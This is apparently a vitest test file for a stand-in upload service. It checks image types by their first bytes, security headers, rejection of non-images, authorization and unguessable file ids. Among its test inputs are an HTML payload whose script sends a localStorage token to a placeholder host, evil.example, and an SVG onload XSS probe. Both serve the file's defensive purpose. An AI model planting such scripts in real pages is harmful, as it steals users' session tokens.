import { describe, it, expect } from 'vitest'
import { md5 } from 'js-md5'
import { createStandin } from './app'
import { signatureFor } from './im/service'
import { signString } from '../src/api/module/signString'

const secrets = { ios: 'i'.repeat(32), android: 'a'.repeat(32), other: 'o'.repeat(32) }

const bytes = (...b: number[]) => new Uint8Array(b)
const PNG = bytes(0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d)
const JPEG = bytes(0xff, 0xd8, 0xff, 0xe0, 0, 0x10)
const GIF = new TextEncoder().encode('GIF89a\x01\x00')
const WEBP = new TextEncoder().encode('RIFF\x10\x00\x00\x00WEBPVP8 ')
const HTML = new TextEncoder().encode('<html><script>fetch("//evil.example/?t="+parent.localStorage.token)</script>')
const SVG = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')

function uploadHeaders(token = '') {
  const timestamp = '1767225600000'
  return {
    ...(token ? { Authorization: token } : {}),
    clientId: 'android',
    timestamp,
    clientSign: md5(signString({ appSecret: secrets.android, timestamp })).toUpperCase(),
  }
}

function setup() {
  const standin = createStandin({ secrets, log: () => {} })
  standin.store.sessions.set('t-10003', 10003)
  const form = (content: Uint8Array, type: string, fields: Record<string, string> = {}) => {
    const f = new FormData()
    for (const [k, v] of Object.entries(fields)) f.append(k, v)
    f.append('file', new Blob([content as BlobPart], { type }), 'picked.png')
    return f
  }
  const vrk = (kind: 'file' | 'hfFile', content: Uint8Array, type: string, token = 't-10003') =>
    standin.app.request(`http://standin/app/v1/vrk-app/${kind}/upload`, {
      method: 'POST',
      headers: uploadHeaders(token),
      body: form(
        content,
        type,
        kind === 'file' ? { businessType: '3', type: '1' } : { transType: '7', attachType: '21' },
      ),
    })
  /** A messaging upload, by default in a session the messaging client signed in. */
  const im = async (content: Uint8Array, type: string, session?: string) => {
    if (session === undefined) {
      const login = await standin.app.request('http://standin/app/v1/im/login', {
        method: 'POST',
        headers: { 'Content-Type': 'application/json' },
        body: JSON.stringify({ userID: '1', userSig: signatureFor(standin.store.im, '1') }),
      })
      session = ((await login.json()) as { data: { session: string } }).data.session
    }
    return standin.app.request('http://standin/app/v1/im/upload', {
      method: 'POST',
      headers: session ? { 'X-Im-Session': session } : {},
      body: form(content, type),
    })
  }
  return { standin, vrk, im }
}

describe('the stand-in file store', () => {
  it.each([
    ['a PNG', PNG, 'image/png', 'image/png'],
    ['a JPEG declared as a PNG', JPEG, 'image/png', 'image/jpeg'],
    ['a GIF declared as text', GIF, 'text/plain', 'image/gif'],
    ['a WebP declared as HTML', WEBP, 'text/html', 'image/webp'],
  ] as const)(
    'keeps %s and serves it as its first bytes say, never to be run',
    async (_what, content, declared, type) => {
      const { standin, vrk } = setup()
      const reply = (await (await vrk('file', content, declared)).json()) as { code: number; data: string }
      expect(reply.code).toBe(200)
      const served = await standin.app.request(new URL(reply.data).pathname)
      expect(served.headers.get('Content-Type')).toBe(type)
      expect(served.headers.get('X-Content-Type-Options')).toBe('nosniff')
      expect(served.headers.get('Content-Security-Policy')).toBe("sandbox; default-src 'none'")
      expect(new Uint8Array(await served.arrayBuffer())).toEqual(content)
    },
  )

  it.each([
    ['an HTML page declared as a PNG', HTML, 'image/png', 415],
    ['an SVG picture', SVG, 'image/svg+xml', 415],
    ['a text file', new TextEncoder().encode('hello'), 'text/plain', 415],
    // an empty part reaches the store as no file at all
    ['an empty file', new Uint8Array(), 'image/jpeg', 400],
  ] as const)(
    'refuses %s at every upload address, never with the code the app reads as too large',
    async (_what, content, type, code) => {
      const { standin, vrk, im } = setup()
      for (const res of [
        await vrk('file', content, type),
        await vrk('hfFile', content, type),
        await im(content, type),
      ]) {
        const body = (await res.json()) as { code: number; msg: string; data: unknown }
        expect(body.code).toBe(code)
        expect(body.data).toBeNull()
        if (code === 415) expect([res.status, body.msg]).toEqual([415, '只能上传图片'])
      }
      expect(standin.store.files.size).toBe(0)
    },
  )

  it('still refuses a picture over 3 MB as too large', async () => {
    const { vrk } = setup()
    const big = new Uint8Array(3 * 1024 * 1024 + 1)
    big.set(PNG)
    expect(((await (await vrk('file', big, 'image/png')).json()) as { code: number }).code).toBe(500)
  })

  it('keeps identity-card attachments for the account opening and serves them to no one', async () => {
    const { standin, vrk } = setup()
    const reply = (await (await vrk('hfFile', JPEG, 'image/jpeg')).json()) as { code: number; data: string }
    expect(reply.data).toMatch(/^HF\d+$/)
    expect(standin.store.files.get(reply.data)).toMatchObject({ owner: 10003, attachType: '21', type: 'image/jpeg' })
    expect((await standin.app.request(`/app/v1/vrk-app/file/get/${reply.data}`)).status).toBe(404)
  })

  it('serves a chat picture from the same guarded address', async () => {
    const { standin, im } = setup()
    const { data } = (await (await im(GIF, 'image/png')).json()) as { data: { fileId: string } }
    const served = await standin.app.request(`/app/v1/vrk-app/file/get/${data.fileId}`)
    expect(served.headers.get('Content-Type')).toBe('image/gif')
    expect(served.headers.get('Content-Security-Policy')).toBe("sandbox; default-src 'none'")
  })
})

describe('who may store a file, and where it is found', () => {
  it.each([
    ['the general', 'file', 'no token', ''],
    ['the general', 'file', 'a token of no session', 't-gone'],
    ['the attachment', 'hfFile', 'no token', ''],
    ['the attachment', 'hfFile', 'a token of no session', 't-gone'],
    ['the messaging', 'im', 'no session', ''],
    ['the messaging', 'im', 'a made-up session', 'made-up'],
  ] as const)('%s upload (%s) refuses a picture sent with %s and keeps nothing', async (_name, kind, _what, key) => {
    const { standin, vrk, im } = setup()
    const res = kind === 'im' ? await im(PNG, 'image/png', key) : await vrk(kind, PNG, 'image/png', key)
    const body = (await res.json()) as { code: number; data: unknown }
    expect([body.code, body.data]).toEqual([401, null])
    expect(standin.store.files.size).toBe(0)
  })

  it('keeps pictures under ids no one can count to', async () => {
    const { standin, vrk, im } = setup()
    const url = ((await (await vrk('file', PNG, 'image/png')).json()) as { data: string }).data
    const { fileId } = ((await (await im(GIF, 'image/gif')).json()) as { data: { fileId: string } }).data
    const ids = [new URL(url).pathname.split('/').at(-1), fileId]
    for (const id of ids) {
      expect(id).toMatch(/^[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}$/)
      expect((await standin.app.request(`/app/v1/vrk-app/file/get/${id}`)).status).toBe(200)
    }
    expect(ids[0]).not.toBe(ids[1])
    for (let n = 0; n <= 16; n++) {
      expect((await standin.app.request(`/app/v1/vrk-app/file/get/${n}`)).status).toBe(404)
    }
  })
})
